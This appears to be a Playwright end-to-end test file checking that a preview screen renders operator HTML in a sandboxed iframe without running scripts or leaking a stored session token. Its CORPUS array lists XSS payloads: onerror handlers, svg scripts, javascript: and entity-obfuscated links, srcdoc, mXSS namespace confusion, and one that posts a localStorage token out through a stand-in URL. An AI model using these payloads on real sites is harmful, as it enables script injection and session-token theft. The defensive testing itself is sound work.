import type { Frame, Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { openApp, screenshot, withBrowser } from './harness';

withBrowser();

const SECRET = 'sbx-secret-token-7f3a';
const ROUTE = '/__preview/BackendHtml';

/**
 * The stored token is a live session of the seeded user: the sandbox learns it the moment it appears,
 * before the app starts (an unknown token would be answered 401, which logs out and clears the stack).
 */
const knownSession = `
  (() => {
    let sb;
    Object.defineProperty(window, '__sandbox', {
      configurable: true,
      get() { return sb; },
      set(v) {
        sb = v;
        v.state().sessions.push({ userId: 10001, token: ${JSON.stringify(SECRET)}, refreshToken: 'sbx-refresh-e2e', expired: false });
      },
    });
  })();`;
const signedIn = { store: { token: SECRET }, initScript: knownSession };

async function show(page: Page, html: string): Promise<Frame> {
  await page.evaluate(() => document.body.removeAttribute('data-backend-ready'));
  await page.evaluate(
    ([route, h]) => (window as unknown as { __uiPreview: { openPreview(n: string, a: unknown): Promise<unknown> } }).__uiPreview.openPreview(route!, { html: h }),
    [ROUTE, html],
  );
  await page.waitForSelector('body[data-backend-ready="1"]', { timeout: 8000 });
  const el = await page.locator('[data-route="/__preview/BackendHtml"] iframe').last().elementHandle();
  const frame = await el!.contentFrame();
  return frame!;
}

async function close(page: Page) {
  await page.evaluate(() => history.back());
  await page.waitForFunction(() => !document.querySelector('[data-route="/__preview/BackendHtml"]'));
}

const CORPUS: Array<[string, string, string?]> = [
  ['img onerror', '<p>a</p><img src="x" onerror="window.__pwned=1;parent.__pwned=1">'],
  ['svg script', '<svg><script>window.__pwned=1;parent.__pwned=1</script></svg><p>b</p>'],
  ['svg onload', '<svg onload="window.__pwned=1;parent.__pwned=1"><circle r="3"/></svg>'],
  ['javascript: link', '<a id="x" href="javascript:window.__pwned=1;parent.__pwned=1">tap</a>', 'a'],
  ['JaVaScRiPt entity link', '<a href="&#106;avascript:window.__pwned=1">tap</a>', 'a'],
  ['data: link', '<a href="data:text/html,&lt;script&gt;parent.__pwned=1&lt;/script&gt;">tap</a>', 'a'],
  ['srcdoc iframe', '<iframe srcdoc="<script>parent.__pwned=1;top.__pwned=1</script>"></iframe><p>c</p>'],
  ['srcdoc attribute on a kept element', '<div srcdoc="<script>parent.__pwned=1</script>">d</div>'],
  ['escaped once', '&lt;img src=x onerror=&quot;window.__pwned=1;parent.__pwned=1&quot;&gt;'],
  ['escaped twice', '&amp;lt;img src=x onerror=&amp;quot;window.__pwned=1&amp;quot;&amp;gt;'],
  ['backslash-escaped quotes', '<img src=x onerror=\\"window.__pwned=1\\">'],
  ['script breakout of the config', '</script><script>window.__pwned=1;parent.__pwned=1</script>'],
  ['mXSS namespace confusion', '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=1"></style></mglyph></table></mtext></math>'],
  ['meta refresh to data:', '<meta http-equiv="refresh" content="0;url=data:text/html,<script>parent.__pwned=1</script>"><p>e</p>'],
  ['form action', '<form action="javascript:parent.__pwned=1"><button id="b">go</button></form>', 'button'],
  [
    'storage read',
    `<img src=x onerror="parent.postMessage(JSON.stringify({type:'link',value:'https://x.test/'+localStorage.getItem('kv:token')}),'*')">`,
  ],
  ['onclick on text', '<p onclick="window.__pwned=1;parent.__pwned=1">press</p>', 'p'],
];

describe('operator HTML in a sandboxed frame', () => {
  it('renders markup, escaped markup, plain text and bare links', async () => {
    const { page, context } = await openApp();
    await page.getByTestId('startup.view').waitFor();
    let frame = await show(page, '<p>Hello <b>World</b> see https://example.test/x).</p><p style="color:#ffd23f">Gold</p>');
    expect(await frame.evaluate(() => document.querySelector('#content b')?.textContent)).toBe('World');
    expect(await frame.evaluate(() => document.querySelector('#content a')?.getAttribute('href'))).toBe('https://example.test/x');
    expect(await frame.evaluate(() => document.querySelector('#content p')?.textContent)).toBe('Hello World see https://example.test/x).');
    await screenshot(page, 'backend-html');
    await close(page);
    frame = await show(page, '&lt;p&gt;Once&lt;/p&gt;');
    expect(await frame.evaluate(() => document.querySelector('#content p')?.textContent)).toBe('Once');
    await close(page);
    frame = await show(page, 'line one\nline two');
    expect(await frame.evaluate(() => getComputedStyle(document.getElementById('content')!).whiteSpace)).toBe('pre-wrap');
    await close(page);
    await context.close();
  });

  it.each(CORPUS)('%s leaves no marker and reads no storage', async (_name, html, clickSel) => {
    const { page, context } = await openApp(signedIn);
    await page.getByTestId('startup.view').waitFor();
    await page.evaluate(() => {
      (window as unknown as { __messages: string[] }).__messages = [];
      window.addEventListener('message', (e) => (window as unknown as { __messages: string[] }).__messages.push(String(e.data)));
    });
    const frame = await show(page, html);
    // a refused link may still schedule a navigation of the frame (which we undo): do not wait for it
    if (clickSel && (await frame.locator(clickSel).count()) > 0) await frame.locator(clickSel).first().click({ timeout: 10_000, noWaitAfter: true });
    await page.waitForTimeout(300);
    expect(await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned)).toBeUndefined();
    // the frame may have been reset after a refused navigation: read whichever document it holds now
    const el = await page.locator('[data-route="/__preview/BackendHtml"] iframe').last().elementHandle();
    const now = await el!.contentFrame();
    expect(await now!.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned)).toBeUndefined();
    const messages = await page.evaluate(() => (window as unknown as { __messages: string[] }).__messages);
    expect(messages.some((m) => m.includes(SECRET))).toBe(false);
    expect(await now!.evaluate(() => document.querySelector('script:not(:first-of-type):not(:last-of-type), #content script, #content iframe, #content svg'))).toBeNull();
    expect(context.pages()).toHaveLength(1);
    // the secret was there to be read all along
    expect(await page.evaluate(() => localStorage.getItem('kv:token'))).toBe(JSON.stringify(SECRET));
    await context.close();
  });

  it('the frame has scripts but no same-origin rights', async () => {
    const { page, context } = await openApp(signedIn);
    await page.getByTestId('startup.view').waitFor();
    const frame = await show(page, '<p>x</p>');
    const origin = await frame.evaluate(() => window.origin);
    expect(origin).toBe('null');
    const read = await frame.evaluate(() => {
      try {
        return localStorage.getItem('kv:token');
      } catch (e) {
        return `blocked: ${(e as Error).name}`;
      }
    });
    expect(read).toMatch(/^blocked/);
    expect(await page.locator('[data-route="/__preview/BackendHtml"] iframe').getAttribute('sandbox')).toBe('allow-scripts');
    await context.close();
  });
});
